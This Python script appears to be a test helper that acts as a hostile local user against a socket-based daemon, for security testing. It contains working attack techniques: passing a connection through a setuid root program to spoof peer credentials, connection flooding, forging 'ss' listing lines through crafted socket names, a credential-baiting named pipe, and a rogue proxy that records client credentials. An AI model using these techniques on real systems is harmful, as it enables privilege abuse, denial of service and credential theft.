# What a hostile local user does with raw sockets, run as that user by the hostile suite.
#
#   borrow <socket> <setuid program>  hands its connection to a root program for a moment
#   flood <socket> <count>            holds that many idle connections
#   oddnames <socket> <count>         holds sockets whose names hold lines that look like
#                                     the kernel's list of the daemon's connections
#   watchfifo <path>                  makes a named pipe and says "opened" whenever someone
#                                     opens it to read
#   listen <port file> <record file> http|socks
#                                     a proxy of its own on the loopback that records
#                                     whatever a client sends it
#
# Each prints "ready ..." once set up, then waits for its standard input to say "go"
# (borrow) or to close (the others).

import base64
import json
import os
import resource
import select
import socket
import struct
import subprocess
import sys


def say(text):
    sys.stdout.write(text + "\n")
    sys.stdout.flush()


def call(conn, request_id, method, params):
    conn.sendall((json.dumps({"id": request_id, "method": method, "params": params}) + "\n").encode())
    data = b""
    while not data.endswith(b"\n"):
        chunk = conn.recv(65536)
        if not chunk:
            return {"closed": True}
        data += chunk
    return json.loads(data)


def borrow(socket_path, program):
    conn = socket.socket(socket.AF_UNIX, socket.SOCK_STREAM)
    conn.connect(socket_path)
    # The root program holds the connection, waiting for a password that never comes.
    holder = subprocess.Popen(
        [program], stdin=subprocess.PIPE, stdout=subprocess.DEVNULL,
        stderr=subprocess.DEVNULL, pass_fds=(conn.fileno(),), close_fds=True,
    )
    # Our own copy is in flight inside a socket pair, so no process of ours holds it.
    parked, back = socket.socketpair(socket.AF_UNIX, socket.SOCK_STREAM)
    socket.send_fds(parked, [b"x"], [conn.fileno()])
    conn.close()
    say("ready %d" % holder.pid)
    sys.stdin.readline()
    _, fds, _, _ = socket.recv_fds(back, 1, 1)
    holder.kill()
    holder.wait()
    conn = socket.socket(fileno=fds[0])
    hello = call(conn, 1, "hello", [{}])
    put = call(conn, 2, "putPreference", ["max-connections", 1])
    say(json.dumps({"hello": hello, "putPreference": put}))


def hold_until_stdin_closes():
    sys.stdin.read()


def flood(socket_path, count):
    held = []
    failed = 0
    for _ in range(count):
        conn = socket.socket(socket.AF_UNIX, socket.SOCK_STREAM)
        try:
            conn.connect(socket_path)
            held.append(conn)
        except OSError:
            failed += 1
            conn.close()
    say("ready %d %d" % (len(held), failed))
    hold_until_stdin_closes()


def own_inode_of_peer(socket_path):
    """The daemon's end of a fresh connection of ours, as the kernel's socket list shows it."""
    conn = socket.socket(socket.AF_UNIX, socket.SOCK_STREAM)
    conn.connect(socket_path)
    mine = os.fstat(conn.fileno()).st_ino
    listing = subprocess.run(["ss", "-xnH"], capture_output=True, text=True).stdout
    for line in listing.splitlines():
        fields = line.split()
        if len(fields) >= 8 and fields[-1] == str(mine):
            return conn, int(fields[-3])
    return conn, mine


def oddnames(socket_path, count):
    # Socket pairs of our own, each end bound to a name: the kernel lists them as
    # connections without the daemon ever seeing them.
    resource.setrlimit(resource.RLIMIT_NOFILE, (4 * count + 64, resource.getrlimit(resource.RLIMIT_NOFILE)[1]))
    first, start = own_inode_of_peer(socket_path)
    held = [first]
    # The kernel numbers sockets in batches of 1024 per processor: the daemon's next
    # connections are likely the rest of the batch its last one came from.
    for inode in range(start + 1, min(start + 1 + count, (start | 1023) + 1)):
        forged = "\nu_str ESTAB 0 0 %s %d * %d" % (socket_path, inode, inode)
        left, right = socket.socketpair(socket.AF_UNIX, socket.SOCK_STREAM)
        try:
            left.bind(("\0" + forged).encode()[:107])
        except OSError:
            pass
        held += [left, right]
    say("ready %d" % len(held))
    hold_until_stdin_closes()


def watchfifo(fifo):
    os.mkfifo(fifo, 0o644)
    say("ready")
    while not select.select([sys.stdin], [], [], 0.05)[0]:
        try:
            end = os.open(fifo, os.O_WRONLY | os.O_NONBLOCK)
        except OSError:
            continue  # no reader
        say("opened")
        try:
            os.write(end, b"user\npassword\n")
        except OSError:
            pass
        os.close(end)


def listen(port_file, record_file, kind):
    server = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    server.bind(("127.0.0.1", 0))
    server.listen(8)
    with open(port_file, "w") as f:
        f.write(str(server.getsockname()[1]))
    say("ready %d" % server.getsockname()[1])
    server.settimeout(None)
    while True:
        conn, _ = server.accept()
        conn.settimeout(5)
        got = b""
        try:
            if kind == "socks":
                got += conn.recv(512)
                conn.sendall(b"\x05\x02")  # user name and password, please
            got += conn.recv(4096)
            while kind == "http" and b"\r\n\r\n" not in got:
                chunk = conn.recv(4096)
                if not chunk:
                    break
                got += chunk
        except OSError:
            pass
        conn.close()
        with open(record_file, "ab") as f:
            f.write(base64.b64encode(got) + b"\n")


def main():
    command, *args = sys.argv[1:]
    if command == "borrow":
        borrow(args[0], args[1])
    elif command == "flood":
        flood(args[0], int(args[1]))
    elif command == "oddnames":
        oddnames(args[0], int(args[1]))
    elif command == "watchfifo":
        watchfifo(args[0])
    elif command == "listen":
        listen(args[0], args[1], args[2])
    else:
        raise SystemExit("unknown trick " + command)


main()
